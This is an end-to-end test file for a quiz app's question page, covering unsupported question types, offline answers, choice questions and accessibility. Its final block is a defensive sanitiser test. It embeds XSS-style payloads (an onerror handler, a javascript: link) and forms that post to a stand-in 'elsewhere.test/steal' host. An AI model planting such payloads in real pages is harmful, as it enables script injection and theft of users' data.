import type { Page } from 'playwright-core';
import { inject } from 'vitest';

import { choiceQuestionHtml } from '../test-site/functions/quiz-questions.mjs';
import { startTestSite } from '../test-site/server.mjs';
import { openBrowser, type BrowserSession } from './browser';
import { callApp, logInToTestSite } from './hooks';
import { NO_VIOLATIONS, violationsAtSizes } from './screens/accessibility';
import { alertDialogs, alertText, dismissAlerts } from './screens/alerts';
import { waitForPath } from './screens/app';
import { QuestionsScreen } from './screens/questions';
import { PHONE } from './screens/sizes';

type TestSite = Awaited<ReturnType<typeof startTestSite>>;

// Questions of attempt 7 (usage 1185) of a quiz drawn by the question component inside a form, on the
// testing build's page "/testing/questions": the choice types as the test site's renderer writes them,
// answered, cleared and reviewed; the questions the app can't draw; stored offline answers; and a
// hostile question text. The page reads the form's answers as a quiz page sends them.

let session: BrowserSession;
let page: Page;
let site: TestSite;
let screen: QuestionsScreen;
/** Requests to the host that hostile questions try to post to. */
const elsewhere: string[] = [];

const USAGE = 1185;

/** A question record as the site gives it, with the HTML given. */
const record = (slot: number, type: string, html: string): Record<string, unknown> => ({ slot, number: slot, type, html, sequencecheck: 1 });

/** A choice question of the renderer at that slot. */
const choice = (slot: number, options: Record<string, unknown> = {}): Record<string, unknown> => {
    const type = (options.type as string | undefined) ?? 'multichoice';

    return record(slot, type, choiceQuestionHtml({
        usage: USAGE, slot, type, text: '<p>Which organelle makes energy?</p>', right: '1',
        choices: ['The nucleus', { text: 'A mitochondrion', feedback: 'Yes: the power plant.' }, { text: 'A ribosome', feedback: 'It builds proteins.' }],
        ...options,
    }));
};

/** Opens the page anew with those questions (each with the inputs of its question component). */
async function openQuestions(questions: Record<string, unknown>[], params: Record<string, unknown> = {}): Promise<void> {
    // Each step inside the framework's zone: what an await resumes runs outside it.
    await callApp(page, async (s, arg) => {
        await s.NgZone.run(() => s.CoreNavigatorService.navigate('/settings/about', { reset: true }));
        await s.NgZone.run(() => s.CoreNavigatorService.navigate('/testing/questions', { reset: true, params: arg }));
    }, { questions, ...params });
    await waitForPath(page, '/testing/questions');
    // The page alone, the one it replaced gone.
    await page.waitForFunction(() => document.querySelectorAll('ion-app > ion-router-outlet > .ion-page:not(.ion-page-hidden)').length === 1
        && !!document.querySelector('ion-app > ion-router-outlet > page-core-testing-questions'));
    screen = new QuestionsScreen(page);
    // A question's error dialog may hide the page from assistive technology before the page is shown.
    await Promise.race([screen.shown(), alertDialogs(page).first().waitFor()]);
}

beforeAll(async () => {
    [session, site] = await Promise.all([openBrowser(), startTestSite()]);
    page = session.page;
    await page.setViewportSize(PHONE);
    await page.route(/^https?:\/\/elsewhere\.test\//, (route) => {
        elsewhere.push(route.request().url());

        return route.abort();
    });
    await page.goto(inject('appUrl'));
    await logInToTestSite(page, site);
});

afterAll(async () => {
    await Promise.all([session?.close(), site?.stop()]);
});

describe('questions the app can\'t draw', () => {
    beforeEach(async () => {
        // The app shows one such dialog per half second, for all its questions: each journey starts where a
        // person who comes to another quiz later would, not within that half second of the last journey's.
        await callApp(page, (s) => {
            s.CoreQuestionHelperProvider.lastErrorShown = 0;
        });
    });

    it('name their type when the app has no component for it, with no dialog', async () => {
        await openQuestions([
            { question: record(1, 'random', '<div class="qtext">Drawn at random</div>'), preferredBehaviour: 'deferredfeedback' },
            { question: record(2, 'ddmatch', '<div class="qtext">Drag</div>'), preferredBehaviour: 'deferredfeedback' },
        ]);

        await expect.poll(() => screen.question(1).innerText()).toContain('This question type is not supported by the app: random.');
        await expect.poll(() => screen.question(2).innerText()).toContain('This question type is not supported by the app: ddmatch.');
        expect(await alertDialogs(page).count()).toBe(0);
        expect(await screen.events()).toEqual([]);
    });

    it('abort under a behaviour the app lacks: one dialog naming it, nothing drawn', async () => {
        await openQuestions([{ question: choice(1), preferredBehaviour: 'bogus' }]);

        expect((await alertText(page)).message).toBe('This quiz can\'t be attempted in the app because the question behaviour is not supported by the app: bogus');
        expect(await dismissAlerts(page)).toHaveLength(1);
        expect(await screen.events()).toEqual(['onAbort 1']);
        expect(await screen.question(1).getByRole('radio').count()).toBe(0);
    });

    it('abort without a sequence check', async () => {
        const html = choice(1).html as string;
        await openQuestions([{ question: { ...choice(1), html: html.replace(/<input type="hidden" name="[^"]*:sequencecheck"[^>]*>/, '') }, preferredBehaviour: 'deferredfeedback' }]);

        expect((await alertText(page)).message).toBe('An error occurred while reading the questions. Please try again.');
        await dismissAlerts(page);
        expect(await screen.events()).toEqual(['onAbort 1']);
    });
});

describe('the question component', () => {
    it('shows the answers stored offline only when asked to, for an attempt', async () => {
        await callApp(page, async (s, usage) => {
            const answers = Object.fromEntries([1, 2, 3, 4].map((slot) => [`q${usage}:${slot}_answer`, '2']));
            await s.CoreQuestionProvider.saveAnswers('xbaModQuiz', 12, 7, s.CoreSitesProvider.getCurrentSiteUserId(), answers);
        }, USAGE);
        await openQuestions([
            { question: choice(1), offlineEnabled: '1', attemptId: 7, preferredBehaviour: 'deferredfeedback' },
            { question: choice(2), offlineEnabled: '0', attemptId: 7, preferredBehaviour: 'deferredfeedback' },
            { question: choice(3), attemptId: 7, preferredBehaviour: 'deferredfeedback' },
            { question: choice(4), offlineEnabled: '1', preferredBehaviour: 'deferredfeedback' },
        ]);

        await screen.radio(1, /A ribosome/).waitFor();
        const checked = await Promise.all([1, 2, 3, 4].map((slot) => screen.radio(slot, /A ribosome/).getAttribute('aria-checked')));
        expect(checked).toEqual(['true', 'false', 'false', 'false']);
        expect(await screen.answers()).toMatchObject({ 'q1185:1_answer': '2', 'q1185:2_answer': '', 'q1185:3_answer': '', 'q1185:4_answer': '' });
    });

    it('draws the behaviour\'s Check once, full width, and sends it; the new sequence check reaches only its question', async () => {
        await openQuestions([
            { question: choice(1, { behaviour: 'interactive' }), preferredBehaviour: 'interactive' },
            { question: choice(2), preferredBehaviour: 'deferredfeedback' },
        ], { sequenceChecks: { 2: { name: 'q1185:2_:sequencecheck', value: '9' } } });

        const check = screen.question(1).getByRole('button', { name: 'Check', exact: true });
        await check.waitFor();
        expect(await screen.question(1).getByRole('button', { name: 'Check' }).count()).toBe(1);
        expect(await page.locator('input[type="submit"]').count()).toBe(0);
        const [button, region] = await Promise.all([check.boundingBox(), screen.question(1).boundingBox()]);
        expect(button!.width).toBeGreaterThan(region!.width * 0.9);
        await screen.press(check);
        expect(await screen.events()).toEqual(['buttonClicked q1185:1_-submit Check']);

        await page.getByRole('button', { name: 'Update sequence checks', exact: true }).click();
        expect(await screen.answers()).toMatchObject({ 'q1185:1_:sequencecheck': '1', 'q1185:2_:sequencecheck': '9' });
    });
});

describe('choice questions answered', () => {
    beforeAll(async () => {
        await openQuestions([
            { question: choice(1), preferredBehaviour: 'deferredfeedback' },
            { question: choice(2, { multi: true, right: ['1', '2'] }), preferredBehaviour: 'deferredfeedback' },
            { question: choice(3, { type: 'truefalse', text: '<p>Cells divide.</p>' }), preferredBehaviour: 'deferredfeedback' },
            { question: choice(4, { type: 'calculatedmulti', text: '<p>What is 3 × 4?</p>', choices: ['12', '7', '34'], right: '0' }), preferredBehaviour: 'deferredfeedback' },
        ]);
    });

    it('give exactly the site\'s names and values after taps and keys', async () => {
        await screen.radio(1, /A ribosome/).click();
        await screen.checkbox(2, /The nucleus/).click();
        await screen.checkbox(2, /A ribosome/).focus();
        await page.keyboard.press('Space');
        await screen.radio(3, 'False').click();
        await screen.radio(4, /12/).click();

        expect(await screen.answers()).toEqual({
            'q1185:1_:sequencecheck': '1', 'q1185:1_answer': '2',
            'q1185:2_:sequencecheck': '1', 'q1185:2_choice0': '1', 'q1185:2_choice1': '0', 'q1185:2_choice2': '1',
            'q1185:3_:sequencecheck': '1', 'q1185:3_answer': '0',
            'q1185:4_:sequencecheck': '1', 'q1185:4_answer': '0',
        });
        expect(session.errors).toEqual([]);
    });

    it('clear a single choice without submitting: no choice is sent, but the calculated one\'s empty field', async () => {
        const url = page.url();
        await screen.clearChoice(1).click();
        await screen.press(screen.clearChoice(4));

        // The radio shows unchecked, and the button disabled, once the UI kit has drawn the cleared group.
        await expect.poll(() => screen.radio(1, /A ribosome/).getAttribute('aria-checked')).toBe('false');
        await expect.poll(() => screen.clearChoice(1).isDisabled()).toBe(true);
        expect(await screen.answers()).toMatchObject({ 'q1185:1_answer': '', 'q1185:4_answer': '' });
        const prepared = await screen.preparedAnswers();
        expect(Object.keys(prepared)).not.toContain('q1185:1_answer');
        expect(prepared['q1185:4_answer']).toBe('');
        expect(prepared['q1185:3_answer']).toBe('0');
        expect(page.url()).toBe(url);
    });

    it('have no serious accessibility violation, in light and dark', async () => {
        expect(await violationsAtSizes(page)).toEqual(NO_VIOLATIONS);
    });
});

describe('choice questions in a review', () => {
    beforeAll(async () => {
        await openQuestions([
            { question: choice(1, { review: true, answers: { answer: '2' }, state: 'gradedwrong' }), review: true, preferredBehaviour: 'deferredfeedback' },
            { question: choice(2, { review: true, answers: { answer: '1' }, state: 'gradedright' }), review: true, preferredBehaviour: 'deferredfeedback' },
        ]);
    });

    it('mark the chosen options with a labelled icon in their colour and their feedback, without the clear button', async () => {
        const wrong = screen.question(1).getByRole('img', { name: 'Incorrect', exact: true });
        const right = screen.question(2).getByRole('img', { name: 'Correct', exact: true });
        await wrong.waitFor();

        expect([await wrong.getAttribute('color'), await right.getAttribute('color')]).toEqual(['danger', 'success']);
        expect(await screen.radio(1, /A ribosome/).getAttribute('color')).toBe('danger');
        expect(await screen.question(1).innerText()).toContain('It builds proteins.');
        expect(await screen.question(2).innerText()).toContain('Yes: the power plant.');
        expect(await screen.question(1).innerText()).toContain('The correct answer is: A mitochondrion');
        expect(await screen.question(1).getByRole('button', { name: 'Clear my choice' }).count()).toBe(0);
        expect(await screen.question(1).getByRole('img', { name: 'Correct', exact: true }).count()).toBe(0);
    });

    it('have no serious accessibility violation, in light and dark', async () => {
        expect(await violationsAtSizes(page)).toEqual(NO_VIOLATIONS);
    });
});

describe('a hostile question text', () => {
    const hostile = '<p>Pick one <img src="x" alt="" onerror="window.questionCanary = \'img\'"></p>'
        + '<p><a href="javascript:window.questionCanary = \'link\'">A link</a></p>'
        + '<form action="https://elsewhere.test/steal" method="post"><label>Your name <input type="text" name="q1185:1_stolen"></label>'
        + '<p><button type="submit" style="min-height: 44px">Send it</button></p></form>'
        + '<p><button type="submit" style="min-height: 44px" formaction="https://elsewhere.test/steal" formmethod="post" formtarget="_blank">Go there</button></p>';

    it('runs nothing and sends nothing anywhere, whatever is pressed', async () => {
        await openQuestions([{ question: choice(1, { text: hostile }), preferredBehaviour: 'deferredfeedback' }]);
        await page.evaluate(() => {
            (window as any).questionPageMark = 'unchanged';
        });
        const url = page.url();

        // The sanitiser took the link's script away: what is left is its text.
        expect(await screen.question(1).getByRole('link').count()).toBe(0);
        await screen.question(1).getByText('A link').click();
        await screen.question(1).getByRole('button', { name: 'Send it' }).click();
        await screen.question(1).getByRole('button', { name: 'Go there' }).click();
        await screen.question(1).getByRole('textbox', { name: 'Your name' }).fill('Someone');
        await page.keyboard.press('Enter');
        await screen.radio(1, /A ribosome/).click();

        expect(await page.evaluate(() => [(window as any).questionCanary, (window as any).questionPageMark])).toEqual([undefined, 'unchanged']);
        expect(page.url()).toBe(url);
        expect(elsewhere).toEqual([]);
        expect(page.context().pages()).toHaveLength(1);
        expect(await screen.answers()).toMatchObject({ 'q1185:1_answer': '2' });
    });

    it('has no serious accessibility violation, in light and dark', async () => {
        expect(await violationsAtSizes(page)).toEqual(NO_VIOLATIONS);
    });
});
